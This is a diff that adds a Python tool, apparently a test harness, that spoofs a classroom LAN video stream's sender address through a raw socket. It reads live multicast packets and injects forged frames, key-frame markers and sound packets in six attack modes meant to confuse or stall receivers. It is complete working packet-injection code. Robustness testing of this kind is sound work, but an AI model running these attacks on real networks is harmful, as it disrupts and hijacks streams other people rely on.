@@ -1,0 +1,239 @@
+#!/usr/bin/env python3
+"""A hostile host on the class's LAN that sends stream packets with the sender's address forged
+(a raw socket: it needs administrator rights on that PC, nothing more). It joins the stream's
+group, reads the numbers off the real packets and sends its own among them (standard library
+only).
+
+    stream_forger.py --group G --port P --source ADDRESS --attack KIND [options]
+
+KIND is one of
+  next     one one-packet frame numbered as the next frame; with --seconds S, one before every
+           real frame for S seconds
+  still    its own frames continuing the stream's numbers, --rate a second for --seconds (a still
+           screen sends about one frame a second)
+  rivals   --per-frame packets of another group size numbered as the next frame, before every
+           real frame, for --seconds
+  keywait  one key-marked packet --ahead frames past the newest, then two packets of another
+           group size before every real frame for --seconds
+  creep    --count first packets of a key frame, each --step frame numbers after the last,
+           --per-frame after every real frame
+  sound    --count sound packets in sequence, far from the stream's numbers, 20 ms apart
+The packets of the last four claim the next key-frame interval, the forged frames of the first two
+the stream's own. It prints, with the machine's monotonic clock in ms (the clock every namespace shares):
+  forge <kind> start <ms>
+  forge <kind> end <ms> packets <n>
+"""
+import argparse
+import socket
+import struct
+import sys
+import time
+
+VIDEO, PARITY, SOUND, SOUND_REBUILT = 96, 97, 98, 99
+VIDEO_HEADER = 32
+SOUND_HEADER = 25
+EXTENSION_PREFIX = b"\xbe\xde\x00\x01"
+
+
+def now_ms():
+    return int(time.monotonic() * 1000)
+
+
+def after(b, a):
+    """b follows a in 16-bit sequence order (as the stores count it)."""
+    ahead = (b - a) & 0xFFFF
+    return 0 < ahead <= 10001
+
+
+class Stream:
+    """What the forger has read off the stream so far."""
+
+    def __init__(self):
+        self.ssrc = None
+        self.source_port = None
+        self.frame = None          # newest frame number
+        self.sequence = None       # newest video sequence number
+        self.key_counter = 0
+        self.model = None          # a real data packet to copy bytes from
+        self.sound_sequence = None
+        self.sound_model = None
+        self.frames_seen = 0
+        self.payload_size = 1022   # a parity packet tells the stream's own
+
+    def take(self, data, port):
+        if len(data) < 13 or data[0] != 0x90:
+            return None
+        kind = data[1] & 0x7F
+        sequence, _, ssrc = struct.unpack_from(">HII", data, 2)
+        if kind in (VIDEO, PARITY) and len(data) >= VIDEO_HEADER:
+            frame, key_counter = struct.unpack_from(">HH", data, 21)
+            self.ssrc, self.source_port = ssrc, port
+            new_frame = self.frame is None or after(frame, self.frame)
+            if new_frame:
+                self.frame = frame
+                self.frames_seen += 1
+            if self.sequence is None or after(sequence, self.sequence):
+                self.sequence = sequence
+            self.key_counter = key_counter
+            if kind == PARITY:
+                self.payload_size = len(data) - VIDEO_HEADER
+            if kind == VIDEO and (self.model is None or data[1] & 0x80):
+                self.model = bytes(data)
+            return ("frame", frame) if new_frame else ("video", frame)
+        if kind in (SOUND, SOUND_REBUILT) and len(data) >= SOUND_HEADER:
+            self.ssrc, self.source_port = ssrc, port
+            if self.sound_sequence is None or after(sequence, self.sound_sequence):
+                self.sound_sequence = sequence
+            self.sound_model = bytes(data)
+            return ("sound", sequence)
+        return None
+
+
+def video_packet(stream, frame, sequence, k, m, number, key, payload, interval=0):
+    """A data packet; interval: how many key-frame intervals past the stream's its counter claims."""
+    header = struct.pack(">BBHII", 0x90, (0x80 if key else 0) | VIDEO, sequence & 0xFFFF, 0, stream.ssrc)
+    extension = EXTENSION_PREFIX + struct.pack(">BHHHHHBHH", 0x0F, 0, 0, frame & 0xFFFF,
+                                               (stream.key_counter + interval) & 0xFFFF, k, m, number, len(payload))
+    return header + extension + payload
+
+
+def sound_packet(stream, sequence):
+    model = bytearray(stream.sound_model)
+    struct.pack_into(">H", model, 2, sequence & 0xFFFF)
+    return bytes(model)
+
+
+class Sender:
+    """Datagrams with a forged source address, through a raw socket that writes its own IP header."""
+
+    def __init__(self, source, group, port):
+        self.source = socket.inet_aton(source)
+        self.group = group
+        self.destination = socket.inet_aton(group)
+        self.port = port
+        self.sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+        self.sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_LOOP, 0)
+        self.sent = 0
+
+    def send(self, payload, source_port):
+        udp = struct.pack(">HHHH", source_port, self.port, 8 + len(payload), 0)
+        # The kernel fills in the total length, the identification and the checksum.
+        ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + 8 + len(payload), 0, 0x4000, 8, socket.IPPROTO_UDP, 0,
+                         self.source, self.destination)
+        self.sock.sendto(ip + udp + payload, (self.group, 0))
+        self.sent += 1
+
+
+def main():
+    parser = argparse.ArgumentParser()
+    parser.add_argument("--group", required=True)
+    parser.add_argument("--port", type=int, required=True)
+    parser.add_argument("--source", required=True, help="the address to forge (the stream's sender)")
+    parser.add_argument("--attack", required=True, choices=["next", "still", "rivals", "keywait", "creep", "sound"])
+    parser.add_argument("--seconds", type=float, default=0)
+    parser.add_argument("--rate", type=float, default=25)
+    parser.add_argument("--per-frame", type=int, default=2)
+    parser.add_argument("--ahead", type=int, default=120)
+    parser.add_argument("--step", type=int, default=24)
+    parser.add_argument("--count", type=int, default=0)
+    parser.add_argument("--wait", type=float, default=30, help="seconds to wait for the stream")
+    args = parser.parse_args()
+
+    listen = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+    listen.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+    listen.bind(("", args.port))
+    listen.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
+                      socket.inet_aton(args.group) + socket.inet_aton("0.0.0.0"))
+    sender = Sender(args.source, args.group, args.port)
+    stream = Stream()
+    forged = set()
+
+    def read(timeout):
+        """The next real packet's note, or None when none came in time."""
+        listen.settimeout(max(0.001, timeout))
+        try:
+            data, (address, port) = listen.recvfrom(65536)
+        except socket.timeout:
+            return None
+        if address != args.source or data in forged:
+            return None
+        return stream.take(data, port)
+
+    def send(payload):
+        forged.add(payload)
+        sender.send(payload, stream.source_port)
+
+    def junk(size):
+        size = min(size, stream.payload_size)
+        model = stream.model[VIDEO_HEADER:] if stream.model else b""
+        return (model + bytes(size))[:size]
+
+    # The stream must be running, and for sound, sound must have come.
+    deadline = time.monotonic() + args.wait
+    while time.monotonic() < deadline:
+        read(0.5)
+        if stream.frame is not None and stream.frames_seen >= 3 and (args.attack != "sound" or stream.sound_model):
+            break
+    else:
+        print("forge %s no stream" % args.attack, flush=True)
+        return 1
+
+    print("forge %s start %d" % (args.attack, now_ms()), flush=True)
+    end = time.monotonic() + args.seconds
+    kind = args.attack
+    if kind == "next":
+        # One 72-byte frame of one packet, numbered as the frame that comes next.
+        while True:
+            note = read(1.0)
+            if note and note[0] == "frame":
+                send(video_packet(stream, stream.frame + 1, stream.sequence + 1, 1, 0, 1, False, junk(40)))
+                if time.monotonic() >= end:
+                    break
+    elif kind == "still":
+        frame, sequence = stream.frame, stream.sequence
+        interval = 1.0 / args.rate
+        due = time.monotonic()
+        while time.monotonic() < end:
+            frame, sequence = frame + 1, sequence + 1
+            send(video_packet(stream, frame, sequence, 1, 0, 1, False, junk(40)))
+            due += interval
+            while time.monotonic() < due:
+                read(due - time.monotonic())
+    elif kind in ("rivals", "keywait"):
+        per_frame = args.per_frame
+        if kind == "keywait":
+            per_frame = 2
+            send(video_packet(stream, stream.frame + args.ahead, stream.sequence + 20000, 3, 1, 1, True, junk(1000), 1))
+        while time.monotonic() < end:
+            note = read(end - time.monotonic())
+            if not note or note[0] != "frame":
+                continue
+            # Another telling of the next frame: eight data packets and two parity, of which the
+            # first few come before the frame's own.
+            base = stream.sequence + 100
+            for number in range(1, per_frame + 1):
+                send(video_packet(stream, stream.frame + 1, base + number - 1, 8, 2, number, False, junk(1000), 1))
+    elif kind == "creep":
+        count = args.count or 200
+        creep = stream.frame + args.step
+        sent = 0
+        while sent < count:
+            note = read(1.0)
+            if not note or note[0] != "frame":
+                continue
+            for _ in range(min(args.per_frame, count - sent)):
+                send(video_packet(stream, creep, stream.sequence + 20000 + sent, 3, 1, 1, True, junk(1000), 1))
+                creep += args.step
+                sent += 1
+    elif kind == "sound":
+        count = args.count or 8
+        first = stream.sound_sequence + 30000
+        for i in range(count):
+            send(sound_packet(stream, first + i))
+            time.sleep(0.02)
+    print("forge %s end %d packets %d" % (kind, now_ms(), sender.sent), flush=True)
+    return 0
+
+
+if __name__ == "__main__":
+    sys.exit(main())
